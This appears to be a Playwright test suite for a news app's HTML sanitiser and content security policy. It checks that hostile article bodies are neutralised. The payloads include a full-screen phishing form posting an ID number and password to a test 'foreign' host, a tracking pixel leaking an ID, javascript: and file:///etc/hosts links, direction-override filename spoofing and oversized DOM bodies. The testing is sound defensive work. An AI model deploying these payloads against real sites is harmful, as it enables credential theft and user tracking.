// News bodies written to act: a fake sign-in form, an image map, late styles, a wrapper that covers
// the screen, tracking pictures. Each must leave the app on its page, styled as before, and send
// nothing to another host. The "other host" is a small server of the test's own on another port.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Locator, Page, Request } from '@playwright/test';
import { test, expect, startSignedIn, stack, topLayer, openMenu, type LocalServer } from './fixtures';
import { freezeClock, openRoute } from './screen-helpers';

/** Another host: records every request that reaches it and answers 204. */
let foreign: { server: http.Server; origin: string; hits: string[] };

// Every test in the file shares this one server. Port 0 lets the system pick a free port, so the
// origin is known only once listening has begun. Code that puts it into a body must read `foreign`
// while a test runs, not while the file loads.
test.beforeAll(async () => {
  const hits: string[] = [];
  const server = http.createServer((req, res) => {
    hits.push(`${req.method} ${req.url}`);
    // A posted form carries a body; draining it lets the request complete. The 204 that follows
    // makes a browser stay on its current document, so a form post or link that got through would
    // leave the address unchanged. Only `hits` would tell.
    req.resume();
    res.writeHead(204).end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  foreign = { server, origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, hits };
});

test.afterAll(async () => {
  // Waits for the server's own callback, which comes once its connections have ended.
  await new Promise((resolve) => foreign.server.close(resolve));
});

test.beforeEach(() => {
  // Emptied in place: the request handler holds this same array, so assigning a new one to
  // `foreign.hits` would leave it recording into the old one.
  foreign.hits.length = 0;
});

/**
 * A news row as the list endpoint returns it. The dates stay the same, so rows differ only by id,
 * title and body.
 */
function item(id: number, title: string, body: string) {
  return { id, user_id: 1, title, body, thumbnail: null, created_at: '2021-01-05 08:00:00', updated_at: '2021-01-05 08:00:00' };
}

/** The look of the page that a body must not change. */
function looks(page: Page) {
  // Runs inside the browser and returns plain values, so two calls can be compared with `toEqual`.
  // It reads computed styles, which show the outcome whichever rule or attribute caused it.
  return page.evaluate(() => {
    // A missing element gives null instead of throwing. An element that disappears between two
    // calls thus shows up as a difference.
    const pick = (el: Element | null, keys: string[]) => {
      if (!el) return null;
      const s = getComputedStyle(el);
      return Object.fromEntries(keys.map((k) => [k, s.getPropertyValue(k)]));
    };
    // Only the top layer is measured, as the screens below it in the stack have bars and content
    // of their own.
    const top = document.querySelector('.nav-layer[data-top="true"]');
    const back = top?.querySelector('.app-bar-back');
    // Without a back arrow the rectangle is undefined, no hit test is made and `backReachable`
    // comes out false.
    const r = back?.getBoundingClientRect();
    // The back arrow is what a tap at its centre reaches.
    const hit = r ? document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2) : null;
    // `text` looks at the first paragraph of the body, so a body compared this way needs a `<p>`;
    // without one the value is null and differs from that of the plain article.
    return {
      body: pick(document.body, ['background-color', 'color', 'font-size']),
      bar: pick(top?.querySelector('.app-bar') ?? null, ['display', 'background-color', 'height', 'visibility']),
      main: pick(top?.querySelector('main') ?? null, ['background-color', 'overflow-y', 'padding-top']),
      text: pick(top?.querySelector('.html-body p') ?? null, ['color', 'font-size', 'display']),
      backReachable: !!hit && !!back?.contains(hit),
    };
  });
}

/**
 * `body` is a function because the case list is built while the file loads, before `beforeAll` has
 * set `foreign`. A plain string could not contain the other host's origin. Cases without `act` are
 * harmful merely by being shown.
 */
interface Case {
  name: string;
  body: (appOrigin: string) => string;
  /** What a user would do to the body. */
  act?: (html: Locator, page: Page) => Promise<void>;
}

const cases: Case[] = [
  {
    name: 'a full-screen fake sign-in form cannot post NIP and password to another host',
    // The form is fixed over the whole screen at the highest z-index, so if its style survived,
    // the back arrow would no longer be what a tap reaches. That makes this case test the covering
    // as well as the posting.
    body: () =>
      `<p>Sesi anda berakhir.</p>` +
      `<form action="${foreign.origin}/curi" method="post" style="position:fixed;inset:0;z-index:2147483647;background:#fff;padding:60px 20px">` +
      `<h2>Sesi Login Berakhir</h2><input name="nip" placeholder="NIP"><input name="password" type="password" placeholder="Password">` +
      `<div><button type="submit">Masuk</button></div></form>`,
    // Written to work whether or not the controls survive. With no inputs left the loop does
    // nothing, and the button is found by its word, which stays as plain text when the button
    // itself is removed.
    act: async (html) => {
      for (const input of await html.locator('input').all()) await input.fill('198503122010011004');
      await html.getByText('Masuk', { exact: true }).click();
      // Enter in a field submits a form too
      if ((await html.locator('input').count()) > 0) await html.locator('input').first().press('Enter');
    },
  },
  {
    name: 'an image map cannot lead out of the app',
    // The picture comes from the app's own origin so that it loads and takes its 200 by 200 box.
    // The area spans all of it, so a tap anywhere on the picture would follow the link if the map
    // worked.
    body: (app) =>
      `<p>Peta lokasi</p><img src="${app}/assets/images/logoasn.png" alt="Peta" usemap="#peta" width="200" height="200">` +
      `<map name="peta"><area shape="rect" coords="0,0,200,200" href="${foreign.origin}/area" alt="Lokasi"></map>`,
    act: async (html) => {
      await html.getByText('Peta lokasi').scrollIntoViewIfNeeded();
      // The tap goes 50 px right of the paragraph's left edge and 50 px below its bottom. With a
      // paragraph at x 16, y 100 and 20 high that is (66, 170): past the margin between the two
      // and well inside the 200 px picture.
      const box = await html.locator('p').first().boundingBox();
      // the picture lies right under the paragraph
      if (box) await html.page().mouse.click(box.x + 50, box.y + box.height + 50);
    },
  },
  {
    name: 'a style element after the first content does not restyle the app',
    // The leading paragraph matters: when a whole document is parsed, a style ahead of any content
    // moves into the head, while one after content stays in the body. The rules hit the properties
    // that `looks` reads, with `!important`, so a surviving sheet changes the comparison.
    body: () =>
      `<p>Pengumuman</p><style>.app-bar{display:none!important} body,main{background:#000!important;color:#f00!important}` +
      ` .html-body p{font-size:40px!important}</style><p>Isi pengumuman</p>`,
  },
  {
    name: 'a style attribute on a wrapper neither covers the screen nor hides the back arrow',
    // Two effects are tried at once: the wrapper would make the back arrow unreachable, and the
    // inner paragraph's size and colour would change `text` in `looks`.
    body: () =>
      `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">` +
      `<p style="font-size:40px;color:#f00">Konten menutup layar</p></div>`,
  },
  {
    name: 'tracking pictures on plain-http hosts no build names are not fetched',
    // No `act` is needed, since a browser requests a picture as soon as it is in the page. The
    // query string shows what such a request could carry away.
    body: () =>
      `<p>Foto kegiatan</p><img src="${foreign.origin}/pixel.gif?nip=198503122010011004" alt="" width="1" height="1">` +
      `<img src="${foreign.origin}/lacak.png" alt="Lacak">`,
  },
];

/**
 * Taps the row at a zero-based index and waits until the detail layer is on the stack. It must
 * start from the list screen, and the expected stack holds for a list opened from the homepage
 * only.
 */
async function openItem(page: Page, index: number): Promise<Locator> {
  await topLayer(page).locator('.news-item').nth(index).getByRole('button').click();
  await expect.poll(() => stack(page)).toEqual(['/homepage', '/infotrevok', 'InfoDetail']);
  return topLayer(page).locator('.html-body');
}

/**
 * Opens the list with one row per body. The reply is put in place before the route opens, so that
 * the list is filled from these rows; the closing count confirms it. Time in the page is then
 * moved on by `runFor`.
 */
async function openNewsWith(page: Page, server: LocalServer, bodies: string[]): Promise<void> {
  // Order is kept, so the body at index 0 becomes id 1, "Berita 1", and `openItem` can use the
  // same index.
  const data = bodies.map((body, i) => item(i + 1, `Berita ${i + 1}`, body));
  await server.fault({ path: '/api/news/list', kind: 'status', status: 200, json: { data: { data, next_page_url: null } } });
  await startSignedIn(page, server);
  await freezeClock(page);
  await openRoute(page, '/infotrevok', 'Info Trevok');
  await page.clock.runFor(500);
  await expect(topLayer(page).locator('.news-item')).toHaveCount(bodies.length);
}

for (const c of cases) {
  // Each case is compared with an ordinary article on the same screen in the same session. The
  // ordinary one is opened first to record how the screen looks, then closed, and the case's body
  // is opened in its place.
  test(c.name, async ({ page, server, pageErrors }) => {
    const appOrigin = new URL(server.url).origin;
    // Collects requests to any origin but the app's, including hosts that the test server knows
    // nothing of. The listeners are attached before the app opens, so its start is covered too.
    const elsewhere: string[] = [];
    // A request the page's policy stops is still reported, as failed: it never left the browser.
    const away = (r: Request) => new URL(r.url()).origin !== appOrigin;
    page.on('requestfinished', (r) => away(r) && elsewhere.push(r.url()));
    // A failed request counts as sent unless the error names the policy. A refused connection or
    // an unknown host, or a failure without any text, means the browser did try to reach out.
    page.on('requestfailed', (r) => away(r) && !/csp/i.test(r.failure()?.errorText ?? '') && elsewhere.push(r.url()));
    await openNewsWith(page, server, ['<p>Berita biasa.</p>', c.body(appOrigin)]);
    const startUrl = page.url();

    await openItem(page, 0);
    const before = await looks(page);
    // Without this check the later comparison could pass with the arrow unreachable both before
    // and after.
    expect(before.backReachable).toBe(true);
    await topLayer(page).getByRole('button', { name: 'Kembali' }).click();

    const html = await openItem(page, 1);
    await c.act?.(html, page);
    // Two kinds of time pass here: `runFor` fires the page's own timers on its controlled clock,
    // while `waitForTimeout` gives real time for network requests to arrive.
    await page.clock.runFor(1000);
    await page.waitForTimeout(300);

    expect(page.url()).toBe(startUrl);
    expect(await stack(page)).toEqual(['/homepage', '/infotrevok', 'InfoDetail']);
    expect(await looks(page)).toEqual(before);
    // The server's record and the browser's are both checked: `hits` proves what arrived at the
    // other host, `elsewhere` what left for any foreign origin.
    expect(foreign.hits).toEqual([]);
    expect(elsewhere).toEqual([]);
    // and the way back still works
    await topLayer(page).getByRole('button', { name: 'Kembali' }).click();
    expect(await stack(page)).toEqual(['/homepage', '/infotrevok']);
    expect(pageErrors).toEqual([]);
  });
}

// Calls the sanitiser directly in the page and compares exact strings. `kept` must come back
// unchanged; `changed` pairs an input with its expected output.
test('the allow-list keeps article text and drops whatever could act, restyle or reach out', async ({ page, server }) => {
  const pic = `${server.url}/assets/images/logoasn.png`;
  // These strings are already in the form a browser serialises, with an explicit `<tbody>` and a
  // plain `<br>`. Markup that a parser normalises would come back different even with nothing
  // removed.
  const kept = [
    '<h2>Judul</h2><p>Teks <b>tebal</b>, <strong>kuat</strong>, <i>i</i>, <em>em</em>, <u>u</u>, <s>s</s>, <small>kecil</small>, ' +
      'H<sub>2</sub>O, m<sup>2</sup>, <mark>tanda</mark><br>baris baru</p><hr>',
    '<ul><li>satu</li></ul><ol><li>dua</li></ol><blockquote><p>kutipan</p></blockquote><pre><code>kode</code></pre>',
    '<table><caption>Jadwal</caption><thead><tr><th>Hari</th></tr></thead><tbody><tr><td colspan="2" rowspan="1">Senin</td></tr></tbody></table>',
    `<p><a href="https://contoh.example/x">web</a> <a href="#bagian">bagian</a> <a href="mailto:a@contoh.example">surel</a> <a href="tel:+6221">telepon</a></p>`,
    `<img src="${pic}" alt="Foto" width="10" height="20">`,
  ];
  // In the form pair, "NIPisipilihMasuk" is the label, textarea, option and button text run
  // together; the input has no text and adds nothing. The second link hides its scheme behind a
  // space, mixed case and an encoded tab, which URL parsing ignores, so a plain prefix test would
  // miss it.
  const changed: [string, string][] = [
    // only src, alt, width and height stay on a picture; only href on a link
    [
      `<img src="${pic}" alt="Foto" width="10" height="20" class="c" id="logo" style="width:999px" title="t" srcset="https://elsewhere.example/x.png 2x" loading="lazy" usemap="#m" onerror="x()">`,
      `<img src="${pic}" alt="Foto" width="10" height="20">`,
    ],
    [
      '<a href="https://contoh.example/x" target="_blank" rel="opener" ping="https://elsewhere.example/p" download class="btn" id="logout" name="n">tautan</a>',
      '<a href="https://contoh.example/x">tautan</a>',
    ],
    // links that would run script or open something on the device lose their target; such pictures go
    [
      '<a href="javascript:alert(1)">a</a><a href=" JaVa&#x09;script:alert(1)">b</a><a href="intent://x#Intent;end">c</a><a href="file:///etc/hosts">d</a>',
      '<a>a</a><a>b</a><a>c</a><a>d</a>',
    ],
    [
      `<p>x</p><img src="data:image/png;base64,iVBORw0KGgo=" alt="data"><img src="javascript:alert(1)"><img src="blob:https://contoh.example/1"><img src="file:///etc/hosts"><img alt="tanpa sumber">`,
      '<p>x</p>',
    ],
    // forms and their controls go, their words stay
    [
      '<form action="https://elsewhere.example/" method="post"><label for="n">NIP</label><input id="n" name="nip"><textarea>isi</textarea><select><option>pilih</option></select><button>Masuk</button></form>',
      'NIPisipilihMasuk',
    ],
    ['<p>a</p><style>body{display:none}</style><p style="color:red" class="x" id="y" dir="rtl" lang="en">b</p>', '<p>a</p><p>b</p>'],
    [
      `<img src="${pic}" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://elsewhere.example/" alt="x"></map>`,
      `<img src="${pic}">`,
    ],
    ['<p>a</p><svg><a href="https://elsewhere.example/"><text>s</text></a></svg><math><mi>m</mi></math>', '<p>a</p>'],
    [
      '<iframe src="https://elsewhere.example/"></iframe><object data="x.pdf"></object><embed src="x.swf"><base href="https://elsewhere.example/">' +
        '<meta http-equiv="refresh" content="0;url=https://elsewhere.example/"><link rel="stylesheet" href="https://elsewhere.example/s.css"><p>sisa</p>',
      '<p>sisa</p>',
    ],
    [
      '<div popover="" id="p" data-x="1" aria-label="l" role="button" tabindex="0" contenteditable="">x</div><button popovertarget="p">b</button><dialog open="">d</dialog><details open=""><summary>s</summary>t</details>',
      '<div>x</div>bdst',
    ],
  ];
  await startSignedIn(page, server);
  // All inputs go over in one call and results keep their order, so a mismatch can be matched to
  // its input by position.
  const out = await page.evaluate(
    (inputs) => inputs.map((h) => (window as unknown as { korvani: { sanitizeHtml(h: string): string } }).korvani.sanitizeHtml(h)),
    [...kept, ...changed.map(([input]) => input)],
  );
  expect(out).toEqual([...kept, ...changed.map(([, expected]) => expected)]);
});

test('a picture that does not load shows nothing in its place; one that loads is shown', async ({ page, server }) => {
  const body =
    `<p>Sebelum</p><img src="${server.url}/storage/news/tidak-ada.png" alt="Foto hilang" width="120" height="80">` +
    `<img src="${foreign.origin}/foto.png" alt="Foto di host lain" width="120" height="80">` +
    `<img src="${server.url}/assets/images/logoasn.png" alt="Foto ada"><p>Sesudah</p>`;
  await openNewsWith(page, server, [body]);
  const html = await openItem(page, 0);
  // `naturalWidth` is 0 until a picture has loaded, so this retries until it has. It has to come
  // before the measuring below, which needs the picture's final height.
  await expect(html.getByRole('img', { name: 'Foto ada' })).not.toHaveJSProperty('naturalWidth', 0);
  await expect(html.getByRole('img', { name: 'Foto ada' })).toBeVisible();
  for (const name of ['Foto hilang', 'Foto di host lain']) {
    // Found by attribute, because a role lookup skips hidden elements. The check also passes if
    // the element was removed altogether.
    await expect(html.locator(`img[alt="${name}"]`)).toBeHidden();
  }
  // nothing is left between the two paragraphs but the picture that loaded
  const gap = await html.evaluate((el) => {
    const [a, b] = [...el.querySelectorAll('p')].map((p) => p.getBoundingClientRect());
    const shown = el.querySelector('img[alt="Foto ada"]')!.getBoundingClientRect();
    // With the first paragraph ending at 100, the second starting at 260 and a picture 140 high,
    // the gap is 20, which leaves room for margins. An 80 px box left on a line of its own by a
    // failed picture would exceed the limit of 40.
    return Math.round(b.top - a.bottom - shown.height);
  });
  expect(gap).toBeLessThan(40);
  expect(foreign.hits).toEqual([]);
});

/** Collects the page's policy violations from its first script on. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    // Stored as directive, space, address, so a caller can take the part before the first space as
    // the directive.
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

// Puts forbidden things straight into the live document, bypassing the sanitiser, so that the
// policy alone has to stop them.
test('the page policy stops what might get past the sanitiser: script, styles, forms, frames and foreign requests', async ({
  page,
  server,
}) => {
  const violations = await watchViolations(page);
  await startSignedIn(page, server);
  const startUrl = page.url();
  const results = await page.evaluate(async (elsewhere) => {
    const w = window as unknown as { __ran?: number };
    const host = document.createElement('div');
    document.body.append(host);
    // Markup set this way never runs a `<script>`, but its event handlers can fire, so script is
    // tried here through `onerror`. The script element is made separately below, which would run
    // if permitted.
    host.innerHTML =
      '<p id="styled" style="color: rgb(255, 0, 0)">x</p><style>body { background: rgb(1, 2, 3) !important }</style>' +
      '<img src="x" onerror="window.__ran = 1">';
    const script = document.createElement('script');
    script.textContent = 'window.__ran = 2';
    document.body.append(script);
    const frame = document.createElement('iframe');
    frame.src = `${elsewhere}/frame`;
    document.body.append(frame);
    const picture = new Image();
    picture.src = `${elsewhere}/pixel.gif`;
    // Both outcomes become a string, so a refused fetch is reported as a result and does not
    // reject the whole evaluation.
    const fetched = await fetch(`${elsewhere}/data`).then(
      () => 'sent',
      () => 'refused',
    );
    const form = document.createElement('form');
    form.action = `${elsewhere}/post`;
    form.method = 'post';
    document.body.append(form);
    // `submit()` raises no submit event, so no handler in the app can cancel it and only the
    // policy stands in the way.
    form.submit();
    await new Promise((r) => setTimeout(r, 300));
    // `ran` tells which route worked: 1 for the inline handler, 2 for the script element, null for
    // neither.
    return {
      ran: w.__ran ?? null,
      color: getComputedStyle(document.getElementById('styled')!).color,
      background: getComputedStyle(document.body).backgroundColor,
      fetched,
    };
  }, foreign.origin);
  await page.waitForTimeout(300);
  expect(results).toEqual({
    ran: null,
    color: expect.not.stringMatching('255, 0, 0'),
    background: expect.not.stringMatching('1, 2, 3'),
    fetched: 'refused',
  });
  expect(page.url()).toBe(startUrl);
  expect(foreign.hits).toEqual([]);
  const blocked = (await violations()).map((v) => v.split(' ')[0]);
  // The earlier checks could also pass because something failed for another reason. Requiring a
  // violation for each directive shows that the policy did the stopping. Further violations are
  // allowed.
  for (const directive of [
    'style-src-attr',
    'style-src-elem',
    'script-src-attr',
    'script-src-elem',
    'frame-src',
    'img-src',
    'connect-src',
    'form-action',
  ]) {
    expect(blocked).toContain(directive);
  }
});

// The counterpart of the test above: a policy strict enough to stop foreign content must not stop
// the app itself. Violations gather over the whole walk and are read once at the end, so every
// visit ends with a step back to the homepage and the page is not reloaded.
test("the app's own screens keep to the page policy, the module viewer included", async ({ page, server }) => {
  const violations = await watchViolations(page);
  await startSignedIn(page, server);
  for (const [menu, route] of [
    [/^INFO TREVOK$/, '/infotrevok'],
    [/^JADWAL PELATIHAN$/, '/jadwalpelatihan'],
    [/^JENIS PELATIHAN$/, '/jenispelatihan'],
    [/^KONTAK TREVOK$/, '/contact'],
  ] as const) {
    await openMenu(page, menu);
    await expect.poll(() => stack(page)).toEqual(['/homepage', route]);
    await page.clock.runFor(600);
    await expect(page.getByTestId('loading-overlay')).toHaveCount(0);
    if (route === '/infotrevok') {
      await openItem(page, 0);
      // `complete` also turns true for a picture that failed, so this waits for the loading to
      // end, not for success. A picture stopped by the policy shows up in the violations.
      await expect(topLayer(page).locator('.html-body img').first()).toHaveJSProperty('complete', true);
      await topLayer(page).getByRole('button', { name: 'Kembali' }).click();
    }
    if (route === '/jenispelatihan') {
      await topLayer(page).locator('summary').first().click();
      await expect(topLayer(page).locator('.net-img[data-state="loaded"]').first()).toBeVisible();
    }
    await topLayer(page).getByRole('button', { name: 'Kembali' }).click();
  }
  await openMenu(page, /^MODUL$/);
  await topLayer(page).getByRole('button', { name: 'Etika Publik dan Akuntabilitas' }).click();
  await page.clock.runFor(600);
  await expect(topLayer(page).getByTestId('page-indicator')).toHaveText('1/8');
  await topLayer(page).getByRole('button', { name: 'Halaman berikutnya' }).click();
  await expect(topLayer(page).getByTestId('page-indicator')).toHaveText('2/8');
  await expect(topLayer(page).locator('.pdf-page canvas').first()).toBeVisible();
  expect(await violations()).toEqual([]);
});

// ---- bodies written to freeze the app ----

const MB = 1024 * 1024;
/**
 * `nested(2)` gives `<div><div>x</div></div>`. Each level costs 11 characters, so 100,000 levels
 * make about 1.1 MB.
 */
const nested = (n: number) => '<div>'.repeat(n) + 'x' + '</div>'.repeat(n);
/**
 * The unit is 47 characters long, so dividing by 44 yields at least the size asked for: 8,192
 * gives 187 copies, or 8,789 characters. Each copy has three elements and 26 characters of text.
 */
const allowedTags = (bytes: number) => '<p>Paragraf <b>tebal</b> dan <i>miring</i>.</p>'.repeat(Math.ceil(bytes / 44));

/** The news list answered by the test itself: the server's fault hook takes at most 1 MiB. */
async function openNewsLarge(page: Page, server: LocalServer, body: string): Promise<void> {
  const reply = JSON.stringify({ data: { data: [item(1, 'Berita besar', body)], next_page_url: null } });
  // Registered before sign-in so that the first request for the list is already answered here. The
  // trailing `**` lets the pattern match with a query string too.
  await page.route('**/api/news/list**', (route) => route.fulfill({ status: 200, contentType: 'application/json', body: reply }));
  await startSignedIn(page, server);
  await freezeClock(page);
  await openRoute(page, '/infotrevok', 'Info Trevok');
  await page.clock.runFor(500);
  await expect(topLayer(page).locator('.news-item')).toHaveCount(1);
}

/** What the body came to: its deepest nesting, how many elements, its text's length and last characters. */
function bodyShape(html: Locator) {
  // Depth counts from the body container: a direct child is 1, and the `<b>` in a paragraph is 2.
  // Every element walks up to the container, which stays cheap only because nesting is limited.
  return html.evaluate((el) => {
    let depth = 0;
    for (const e of el.querySelectorAll('*')) {
      let d = 0;
      for (let p: Element | null = e; p && p !== el; p = p.parentElement) d++;
      depth = Math.max(depth, d);
    }
    const text = el.textContent ?? '';
    return {
      depth,
      elements: el.querySelectorAll('*').length,
      forms: el.querySelectorAll('form').length,
      length: text.length,
      end: text.slice(-3),
    };
  });
}

/**
 * The "f …" ending follows from the element limit: 3,333 paragraphs use 9,999 elements, the next
 * `<p>` is number 10,000, and its text "Paragraf " is cut at the `<b>`. That is under 90,000
 * characters of text, so the text limit is not reached. The 8 KB article has 561 elements and ends
 * normally with "ng.".
 */
const largeBodies = [
  { name: 'an 8 KB article shows whole, its top with the screen', body: allowedTags(8 * 1024), shape: { depth: 2, forms: 0, end: 'ng.' } },
  { name: '100,000 nested <div> (1.1 MB) are flattened to 32 levels', body: nested(100_000), shape: { depth: 32, forms: 0, end: 'x' } },
  {
    name: '<form>z</form> × 75,000 (1 MB) keep their words only',
    body: '<form>z</form>'.repeat(75_000),
    shape: { depth: 0, forms: 0, end: 'zzz' },
  },
  { name: '1 MB of allowed tags is cut with a closing "…"', body: allowedTags(MB), shape: { depth: 2, forms: 0, end: 'f …' } },
  { name: '5 MB of allowed tags is cut the same', body: allowedTags(5 * MB), shape: { depth: 2, forms: 0, end: 'f …' } },
];

for (const c of largeBodies) {
  test(`a large body shows and back works: ${c.name}`, async ({ page, server, pageErrors }) => {
    await openNewsLarge(page, server, c.body);
    const html = await openItem(page, 0);
    await page.clock.runFor(100);
    await expect(html).not.toBeEmpty();
    // the cut counts text and elements: never more than 512 K characters or 10,000 elements
    // each frame takes a few hundred nodes: the clock runs on for them
    await expect
      .poll(
        async () => {
          // The clock has to be moved inside the poll: the rest of the body is added on the page's
          // own time, which stands still between calls.
          await page.clock.runFor(1000);
          return html.evaluate((el) => (el.textContent ?? '').slice(-3));
        },
        { timeout: 20_000 },
      )
      .toBe(c.shape.end);
    const shape = await bodyShape(html);
    expect(shape).toMatchObject({ depth: c.shape.depth, forms: c.shape.forms });
    // The extra one is the closing "…", which is added on top of the text limit.
    expect(shape.length).toBeLessThanOrEqual(512 * 1024 + 1);
    expect(shape.elements).toBeLessThanOrEqual(10_000);
    // shown in slices from a first part, it is what the allow-list gives for the whole at once
    const atOnce = await page.evaluate(
      (h) => (window as unknown as { korvani: { sanitizeHtml(h: string): string } }).korvani.sanitizeHtml(h),
      c.body,
    );
    // Compared as a boolean so that a mismatch does not print and diff two very long strings.
    expect((await html.innerHTML()) === atOnce).toBe(true);
    await topLayer(page).getByRole('button', { name: 'Kembali' }).click();
    await expect.poll(() => stack(page)).toEqual(['/homepage', '/infotrevok']);
    expect(pageErrors).toEqual([]);
  });
}

test('back right after the tap closes a large body still being cleaned, and the work stops there', async ({ page, server, pageErrors }) => {
  await openNewsLarge(page, server, allowedTags(5 * MB));
  const html = await openItem(page, 0);
  // the top is shown with the screen; the rest waits for the screen's first frame
  await expect(html).not.toBeEmpty();
  // The clock has not been run since the tap, so only the first part is there. The finished body
  // would have more than 3,000 paragraphs at its top level.
  expect(await html.evaluate((el) => el.childNodes.length)).toBeLessThan(200);
  await topLayer(page).getByRole('button', { name: 'Kembali' }).click();
  await expect.poll(() => stack(page)).toEqual(['/homepage', '/infotrevok']);
  // Gives any work left over from the closed screen the time to run; if it then failed on the
  // removed body, `pageErrors` would show it.
  await page.clock.runFor(2000);
  await page.waitForTimeout(300);
  expect(await page.locator('.html-body').count()).toBe(0);
  expect(pageErrors).toEqual([]);
});

// Each input goes just past one limit: 40 lists against 32, ten characters over 512 K, 50 elements
// over 10,000. The last has direction controls both raw and as character references, and in an
// `alt`. With the override kept, "fdp.kpa" would be displayed as "apk.pdf".
test('the cleaning keeps its limits: depth, text and elements, and no direction overrides in the words', async ({ page, server }) => {
  await startSignedIn(page, server);
  const [deep, longText, many, bidi] = await page.evaluate(
    (inputs) => inputs.map((h) => (window as unknown as { korvani: { sanitizeHtml(h: string): string } }).korvani.sanitizeHtml(h)),
    [
      '<ul>'.repeat(40) + '<li>a<b>b</b></li>' + '</ul>'.repeat(40) + '<p>sesudah</p>',
      `<p>${'a'.repeat(512 * 1024 + 10)}</p><p>hilang</p>`,
      '<br>'.repeat(10_050) + '<p>hilang</p>',
      '<p>file \u202Efdp.kpa</p><p>&#x202e;fdp.kpa&#x2066;&#x2069;</p><img src="https://contoh.example/x.png" alt="\u202Bfoto">',
    ],
  );
  // 32 lists stay, the rest give their content to the 32nd; what follows comes after them
  expect(deep).toBe('<ul>'.repeat(32) + 'ab' + '</ul>'.repeat(32) + '<p>sesudah</p>');
  // The mark goes inside the paragraph where the text ran out, and everything after it is dropped,
  // so "hilang" does not appear.
  expect(longText).toBe(`<p>${'a'.repeat(512 * 1024)}…</p>`);
  expect(many).toBe('<br>'.repeat(10_000) + '…');
  expect(bidi).toBe('<p>file fdp.kpa</p><p>fdp.kpa</p><img src="https://contoh.example/x.png" alt="foto">');
});

test('a long body shown from its first part before the whole is read comes to the same clean body', async ({ page, server }) => {
  await startSignedIn(page, server);
  // The first part ends wherever the pass pauses once a screenful of text is read: every unit below
  // puts broken markup at that seam somewhere, so a part parsed on its own reads it otherwise.
  const unit = (i: number) => [
    `<p>Paragraf ${i} <b>tebal <i>miring</b> sesudah</i> lanjut`,
    `<table>teks di luar<tr><td>sel ${i}<p>di sel</table><ul><li>satu<li>dua</ul>`,
    `<a href="https://contoh.example/${i}">tautan <div>blok</div></a><h3>judul <p>isi</h3>`,
    `<form>isian ${i}</form><svg><p>lepas</p></svg><select><option>pilih ${i}</select><br>`,
  ];
  const bodies = [
    ...unit(0).map((_, k) => Array.from({ length: 400 }, (_, i) => unit(i)[k]).join('')),
    Array.from({ length: 300 }, (_, i) => unit(i).join('')).join(''),
    '<b>' + 'kata '.repeat(2000) + '<p>' + 'lagi '.repeat(2000) + '</b>' + '<p>akhir</p>'.repeat(500),
    '<div>'.repeat(3000) + 'dalam '.repeat(2000) + '</div>'.repeat(3000) + 'luar',
  ];
  // The second argument asks for the result built up from an early first part; without it the
  // whole is cleaned in one go. The bodies repeat each kind of broken markup 400 times, mix all
  // four, or keep an element open across a long text, so the seam falls inside unfinished markup.
  const [early, whole] = await page.evaluate((inputs) => {
    const { sanitizeHtml } = (window as unknown as { korvani: { sanitizeHtml(h: string, early?: boolean): string } }).korvani;
    return [inputs.map((h) => sanitizeHtml(h, true)), inputs.map((h) => sanitizeHtml(h))];
  }, bodies);
  for (let k = 0; k < bodies.length; k++) {
    // Guards the comparison below: two empty or very short results would be equal without having
    // tested a seam. The label names the body that failed.
    expect(whole[k].length, `body ${k}`).toBeGreaterThan(4096);
    expect(early[k] === whole[k], `body ${k}`).toBe(true);
  }
});

test('text cannot pretend: no direction override in a shown title, and nested headings keep one size', async ({ page, server }) => {
  const body =
    '<h1>Satu<div><h1>Dua<div><h1>Tiga<div><h1>Empat<div><h1>Lima<div><h1>Enam</h1></div></h1></div></h1></div></h1></div></h1></div></h1>';
  // Built by hand because `openNewsWith` sets its own titles, and here the title carries the
  // override character. The `<div>` between the headings is needed for nesting, since a parser
  // closes an open heading when another follows directly inside it.
  const data = [item(1, 'Modul \u202Efdp.kpa', body)];
  await server.fault({ path: '/api/news/list', kind: 'status', status: 200, json: { data: { data, next_page_url: null } } });
  await startSignedIn(page, server);
  await freezeClock(page);
  await openRoute(page, '/infotrevok', 'Info Trevok');
  await page.clock.runFor(500);
  await expect(topLayer(page).locator('.news-title')).toHaveText('Modul fdp.kpa');
  const html = await openItem(page, 0);
  await expect(topLayer(page).getByText('Modul fdp.kpa', { exact: true })).toBeVisible();
  const sizes = await html.locator('h1').evaluateAll((hs) => hs.map((h) => getComputedStyle(h).fontSize));
  // A size relative to the parent would multiply at each level: at 2em, a 28 px heading would hold
  // one of 56 px. Six equal values show that nesting has no effect.
  expect(sizes).toEqual(Array(6).fill('28px'));
});
